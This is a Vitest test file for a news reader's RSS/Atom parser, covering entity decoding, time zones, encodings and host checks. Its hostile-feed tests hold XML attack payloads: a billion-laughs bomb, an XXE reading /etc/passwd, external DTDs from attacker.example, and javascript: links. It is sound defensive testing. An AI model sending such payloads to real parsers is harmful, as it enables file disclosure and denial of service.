import { describe, expect, it } from 'vitest'
import { FeedError, parseFeed } from './parse'
import { toDocument } from './reader'
import type { SourceState } from './sources'
import { decodeFeed, isAllowedHost } from './fetch'
import { parseFeedTime } from './time'

const FEED_URL = 'https://press.example/feeds/sport.xml'
const NOW = Date.UTC(2026, 11, 20, 12, 0, 0)

const source: SourceState = {
  id: 101,
  name: 'Hespress Sport',
  iconURL: 'https://press.example/icon.png',
  feedURL: FEED_URL,
  descriptionBloc: '#article-body',
  imgCoverBloc: '.wp-post-image',
  removeBloc: '.share,#comments',
  coverPrefixURL: 'https://press.example',
  notify: false,
  enabled: true,
  etag: null,
  lastModified: null,
  status: 'new',
  checkedAt: null,
  succeededAt: null,
  failures: 0,
  nextAt: null,
  added: 0,
}

const rss = (item: string, ns = '') =>
  `<?xml version="1.0" encoding="UTF-8"?><rss version="2.0" ${ns}><channel><title>Sport</title><link>https://press.example/</link>${item}</channel></rss>`
const atom = (entry: string, base = '') =>
  `<?xml version="1.0" encoding="utf-8"?><feed xmlns="http://www.w3.org/2005/Atom" ${base}><title>Sport</title><id>urn:x</id>${entry}</feed>`

function docOf(xml: string, timeZone = 'Africa/Casablanca') {
  const [entry] = parseFeed(xml, FEED_URL, timeZone).entries
  return { entry, doc: toDocument(entry, source, 42, timeZone, NOW) }
}

describe('feed entry to news document', () => {
  const rules = { descriptionBloc: '#article-body', imgCoverBloc: '.wp-post-image', removeBloc: '.share,#comments', coverPrefixURL: 'https://press.example' }

  it.each([
    {
      name: 'RSS: zone offset, escaped HTML summary, relative link, image enclosure',
      xml: rss(`<item><title>Le CSZ s&#8217;impose &amp; rassure</title><link>/sport/csz-impose</link>
        <description>&lt;p&gt;Victoire &lt;b&gt;nette&lt;/b&gt;&lt;/p&gt;&lt;p&gt;au stade.&lt;/p&gt;&lt;script&gt;x()&lt;/script&gt;</description>
        <pubDate>Sat, 19 Dec 2026 10:00:00 +0100</pubDate><guid isPermaLink="false">a-1</guid>
        <enclosure url="/img/csz.jpg" type="image/jpeg" length="1"/></item>`),
      want: { title: 'Le CSZ s’impose & rassure', link: 'https://press.example/sport/csz-impose', smallDescription: 'Victoire nette au stade.', date: '2026-12-19 10:00:00', coverURL: 'https://press.example/img/csz.jpg' },
      guid: 'a-1',
    },
    {
      name: 'RSS: no summary, GMT, CDATA title, Media RSS picture',
      xml: rss(
        `<item><title><![CDATA[Mercato : <i>deux</i> pistes]]></title><link>https://press.example/m</link><pubDate>Fri, 18 Dec 2026 23:30:00 GMT</pubDate>
        <media:content url="https://cdn.example/m.png" medium="image"/></item>`,
        'xmlns:media="http://search.yahoo.com/mrss/"',
      ),
      want: { title: 'Mercato : deux pistes', link: 'https://press.example/m', smallDescription: '', date: '2026-12-19 00:30:00', coverURL: 'https://cdn.example/m.png' },
    },
    {
      name: 'RSS: a time without zone is the club clock; an audio enclosure is no cover; content:encoded stands in',
      xml: rss(
        `<item><title>Podcast</title><link>https://press.example/p</link><pubDate>Sat, 19 Dec 2026 21:15:00</pubDate>
        <content:encoded><![CDATA[<div>Le <a href="/x">débat</a></div>]]></content:encoded><enclosure url="https://press.example/p.mp3" type="audio/mpeg"/></item>`,
        'xmlns:content="http://purl.org/rss/1.0/modules/content/"',
      ),
      want: { title: 'Podcast', smallDescription: 'Le débat', date: '2026-12-19 21:15:00', coverURL: '' },
    },
    {
      name: 'RSS: Dublin Core date, guid as the link',
      xml: rss(`<item><title>Brève</title><guid>https://press.example/b</guid><dc:date>2026-12-19T08:00:00Z</dc:date></item>`, 'xmlns:dc="http://purl.org/dc/elements/1.1/"'),
      want: { link: 'https://press.example/b', date: '2026-12-19 09:00:00' },
    },
    {
      name: 'Atom: UTC time, HTML summary, relative link against xml:base',
      xml: atom(
        `<entry xml:base="/actu/"><id>tag:press.example,2026:1</id><title type="html">Le &lt;em&gt;derby&lt;/em&gt;</title>
        <link rel="alternate" type="text/html" href="derby-csz"/><link rel="enclosure" type="image/png" href="/img/d.png"/>
        <published>2026-12-19T17:45:10Z</published><updated>2026-12-19T18:00:00Z</updated>
        <summary type="html">&lt;p&gt;Un match &lt;strong&gt;fou&lt;/strong&gt;.&lt;/p&gt;</summary></entry>`,
      ),
      want: { title: 'Le derby', link: 'https://press.example/actu/derby-csz', smallDescription: 'Un match fou.', date: '2026-12-19 18:45:10', coverURL: 'https://press.example/img/d.png' },
      guid: 'tag:press.example,2026:1',
    },
    {
      name: 'Atom: offset time in another club zone, XHTML content and no summary',
      xml: atom(`<entry><id>urn:2</id><title>Analyse</title><link href="https://press.example/a"/><updated>2026-12-19T10:00:00+05:30</updated>
        <content type="xhtml"><div xmlns="http://www.w3.org/1999/xhtml"><p>Un <b>pressing</b></p><p>haut.</p></div></content></entry>`),
      zone: 'Europe/Paris',
      want: { title: 'Analyse', link: 'https://press.example/a', smallDescription: 'Un pressing haut.', date: '2026-12-19 05:30:00', coverURL: '' },
    },
  ])('$name', ({ xml, want, guid, zone }) => {
    const { entry, doc } = docOf(xml, zone)
    expect(doc).toMatchObject({ id: 42, sourceId: 101, views: 0, sourceName: 'Hespress Sport', sourceIconURL: 'https://press.example/icon.png', ...rules, ...want })
    expect(doc).not.toHaveProperty('fullDescription')
    if (guid) expect(entry.guid).toBe(guid)
  })

  it('bounds a long summary at a word with an ellipsis, and a missing time is the reading time', () => {
    const long = Array.from({ length: 120 }, (_, i) => `mot${i}`).join(' ')
    const { doc } = docOf(rss(`<item><title>T</title><link>https://press.example/l</link><description>${long}</description></item>`))
    const s = doc.smallDescription as string
    expect(s.length).toBeLessThanOrEqual(300)
    expect(s.endsWith('…')).toBe(true)
    expect(long.startsWith(s.slice(0, -1))).toBe(true)
    expect(doc.date).toBe('2026-12-20 13:00:00')
  })

  it('takes a time ahead of the clock as the reading time', () => {
    const { doc } = docOf(rss(`<item><title>T</title><link>https://press.example/f</link><pubDate>Fri, 01 Jan 2100 00:00:00 GMT</pubDate></item>`))
    expect(doc.date).toBe('2026-12-20 13:00:00')
  })
})

describe('hostile and broken feeds', () => {
  const laughs = `<?xml version="1.0"?><!DOCTYPE lolz [<!ENTITY lol "lol"><!ENTITY lol1 "&lol;&lol;&lol;&lol;&lol;&lol;&lol;&lol;&lol;&lol;">
    <!ENTITY lol2 "&lol1;&lol1;&lol1;&lol1;&lol1;&lol1;&lol1;&lol1;&lol1;&lol1;"><!ENTITY lol3 "&lol2;&lol2;&lol2;&lol2;&lol2;&lol2;&lol2;&lol2;&lol2;&lol2;">]>
    <rss version="2.0"><channel><item><title>&lol3;</title><link>https://press.example/x</link></item></channel></rss>`

  it.each([
    ['billion laughs', laughs, 'entities refused'],
    ['an external entity', `<!DOCTYPE rss [<!ENTITY xxe SYSTEM "file:///etc/passwd">]><rss><channel><item><title>&xxe;</title></item></channel></rss>`, 'entities refused'],
    ['a parameter entity', `<!DOCTYPE rss [<!ENTITY % p SYSTEM "http://attacker.example/p.dtd"> %p;]><rss/>`, 'entities refused'],
    ['an entity of an outside DTD', `<!DOCTYPE rss SYSTEM "http://attacker.example/rss.dtd"><rss><channel><item><title>&xxe;</title></item></channel></rss>`, 'malformed: '],
    ['an unclosed element', rss('<item><title>T</title>'), 'malformed: '],
    ['an HTML page', '<!DOCTYPE html><html><body><p>Hello<br></body></html>', 'malformed: '],
    ['an empty answer', '', 'malformed: '],
    ['some other XML', '<html xmlns="http://www.w3.org/1999/xhtml"><body/></html>', 'not a feed'],
    ['an element with 230,000 attributes', rss(`<item ${Array.from({ length: 230_000 }, (_, i) => `a${i}=""`).join(' ')}/>`), 'refusé : plus de 100 attributs'],
    ['300 elements of 99 attributes', rss(Array.from({ length: 300 }, () => `<item ${Array.from({ length: 99 }, (_, i) => `a${i}=""`).join(' ')}/>`).join('')), 'refusé : trop d’attributs'],
    ['attributes of 600 KB', rss(`<item><enclosure url="${'u'.repeat(600 * 1024)}" type="image/png"/></item>`), 'refusé : trop d’attributs'],
  ])('%s is a FeedError', (_name, xml, message) => {
    let error: unknown
    try {
      parseFeed(xml, FEED_URL, 'Africa/Casablanca')
    } catch (e) {
      error = e
    }
    expect(error).toBeInstanceOf(FeedError)
    expect((error as Error).message.startsWith(message)).toBe(true)
  })

  it('keeps only http(s) links and covers', () => {
    const [e] = parseFeed(
      rss(`<item><title>T</title><link>javascript:alert(1)</link><enclosure url="data:image/png;base64,AA" type="image/png"/></item>`),
      FEED_URL,
      'UTC',
    ).entries
    expect([e.link, e.cover]).toEqual(['', ''])
  })
})

describe('texts and entities real feeds carry', () => {
  const titleOf = (xml: string) => parseFeed(xml, FEED_URL, 'UTC').entries[0]
  const item = (title: string, link = 'https://press.example/a') => `<item><title>${title}</title><link>${link}</link></item>`

  it.each([
    ['Texte <b>XHTML</b> &amp; schéma', 'Texte XHTML & schéma'],
    ['Les <em>places</em> sont en vente <strong>Tribune nord</strong>', 'Les places sont en vente Tribune nord'],
    ['<p>Un <b>pressing <i>très</i> haut</b></p><p>ce soir.</p>', 'Un pressing très haut ce soir.'],
  ])('Atom XHTML text %s keeps its words in order', (inner, text) => {
    const [e] = parseFeed(
      atom(`<entry><id>urn:1</id><title type="xhtml"><div xmlns="http://www.w3.org/1999/xhtml">${inner}</div></title><link href="https://press.example/a"/></entry>`),
      FEED_URL,
      'UTC',
    ).entries
    expect(e.title).toBe(text)
  })

  it.each([
    ['an entity for a no-break space', `<!DOCTYPE rss [<!ENTITY nbsp "&#160;">]>`, item('Le&nbsp;derby'), 'Le derby'],
    [
      'RSS 0.91 under its doctype, with HTML names',
      `<!DOCTYPE rss PUBLIC "-//Netscape Communications//DTD RSS 0.91//EN" "http://my.netscape.com/publish/formats/rss-0.91.dtd">`,
      item('L&eacute;gende &laquo; CSZ &raquo; &hellip;'),
      'Légende « CSZ » …',
    ],
    ['HTML names without a doctype', '', item('Caf&eacute; &amp; th&eacute;'), 'Café & thé'],
    ['plain-text entities, comments and element declarations', `<!DOCTYPE rss [<!-- club --><!ELEMENT rss ANY><!ENTITY club 'CS Zarvien'><!ENTITY ville "Zarv &#x26; co">]>`, item('&club; à &ville;'), 'CS Zarvien à Zarv & co'],
  ])('accepts %s', (_n, doctype, body, title) => {
    const xml = `<?xml version="1.0" encoding="UTF-8"?>${doctype}<rss version="0.91"><channel><title>T</title>${body}</channel></rss>`
    expect(titleOf(xml).title).toBe(title)
  })

  it('reads HTML names in attributes too', () => {
    const [e] = parseFeed(rss(`<item><title>T</title><link>https://press.example/a?x=1&amp;y=&eacute;</link></item>`), FEED_URL, 'UTC').entries
    expect(e.link).toBe('https://press.example/a?x=1&y=%C3%A9')
  })

  const many = Array.from({ length: 65 }, (_, i) => `<!ENTITY e${i} "x">`).join('')
  const long = 'x'.repeat(257)
  const wide = 'x'.repeat(256)
  it.each([
    ['an entity naming another', `<!DOCTYPE rss [<!ENTITY a "A"><!ENTITY b "&a;">]>`, 'entities refused'],
    ['an entity naming a parameter entity', `<!DOCTYPE rss [<!ENTITY b "%a;">]>`, 'entities refused'],
    ['markup in an entity', `<!DOCTYPE rss [<!ENTITY b "<i>x</i>">]>`, 'entities refused'],
    ['an external entity in single quotes', `<!DOCTYPE rss [<!ENTITY x PUBLIC '-//x' 'http://attacker.example/x'>]>`, 'entities refused'],
    ['a parameter entity without a reference', `<!DOCTYPE rss [<!ENTITY % p "x">]>`, 'entities refused'],
    ['more than 64 entities', `<!DOCTYPE rss [${many}]>`, 'entities refused'],
    ['a value over 256 characters', `<!DOCTYPE rss [<!ENTITY a "${long}">]>`, 'entities refused'],
    ['something else in the doctype', `<!DOCTYPE rss [<!ENTITY a "x"> garbage]>`, 'malformed: '],
    ['a name of no entity', '', 'malformed: '],
  ])('refuses %s', (_n, doctype, message) => {
    const xml = `<?xml version="1.0"?>${doctype}<rss version="2.0"><channel>${item('&a; &constructor; &b;')}</channel></rss>`
    expect(() => parseFeed(xml, FEED_URL, 'UTC')).toThrow(FeedError)
    try {
      parseFeed(xml, FEED_URL, 'UTC')
    } catch (e) {
      expect((e as Error).message.startsWith(message), (e as Error).message).toBe(true)
    }
  })

  it('bounds what the entities of one feed expand to together', () => {
    const xml = (n: number) => `<!DOCTYPE rss [<!ENTITY w "${wide}">]><rss version="2.0"><channel>${item('&w;'.repeat(n))}</channel></rss>`
    expect(titleOf(xml(2000)).title).toBe(wide.repeat(2000))
    expect(() => parseFeed(xml(2100), FEED_URL, 'UTC')).toThrow(/^entities refused: they expand too much/)
  })
})

describe('feed bytes and times', () => {
  it.each([
    ['declared ISO-8859-1', Buffer.from('<?xml version="1.0" encoding="ISO-8859-1"?><rss>Écho</rss>', 'latin1'), null, 'Écho'],
    ['charset of the answer', Buffer.from('<rss>Écho</rss>', 'latin1'), 'application/rss+xml; charset=iso-8859-1', 'Écho'],
    ['UTF-8 by default', Buffer.from('<rss>Écho</rss>', 'utf8'), 'text/xml', 'Écho'],
  ])('%s', (_n, bytes, type, text) => expect(decodeFeed(bytes, type)).toContain(text))

  it('refuses bytes that are not in the encoding', () => {
    expect(() => decodeFeed(Buffer.from([0x3c, 0x72, 0xff, 0xfe, 0x3e, 0x41]), 'text/xml; charset=utf-8')).toThrow(/not utf-8/)
  })

  it.each([
    ['Sat, 19 Dec 2026 10:00:00 +0100', 'Africa/Casablanca', '2026-12-19T09:00:00.000Z'],
    ['2026-12-19T10:00:00', 'Europe/Paris', '2026-12-19T09:00:00.000Z'],
    ['2026-07-19 10:00:00', 'Europe/Paris', '2026-07-19T08:00:00.000Z'],
    ['19 Dec 2026 10:00', 'Africa/Casablanca', '2026-12-19T09:00:00.000Z'],
    ['demain', 'UTC', null],
  ])('%s in %s', (text, zone, iso) => expect(parseFeedTime(text, zone)?.toISOString() ?? null).toBe(iso))
})

describe('allowed hosts', () => {
  it.each([
    ['http://127.0.0.1:8080/f.xml', ['127.0.0.1:8080'], true],
    ['http://127.0.0.1:8081/f.xml', ['127.0.0.1:8080'], false],
    ['http://127.0.0.1:8081/f.xml', ['127.0.0.1'], true],
    ['http://localhost/f.xml', ['localhost:80'], true],
    ['https://localhost/f.xml', ['localhost:80'], false],
    ['http://[::1]:8080/f.xml', ['[::1]:8080'], true],
    ['http://[::1]:8080/f.xml', ['::1'], true],
    ['http://10.0.0.1/f.xml', ['', ' '], false],
  ])('%s with %j: %s', (url, allowed, ok) => expect(isAllowedHost(new URL(url), allowed)).toBe(ok))
})
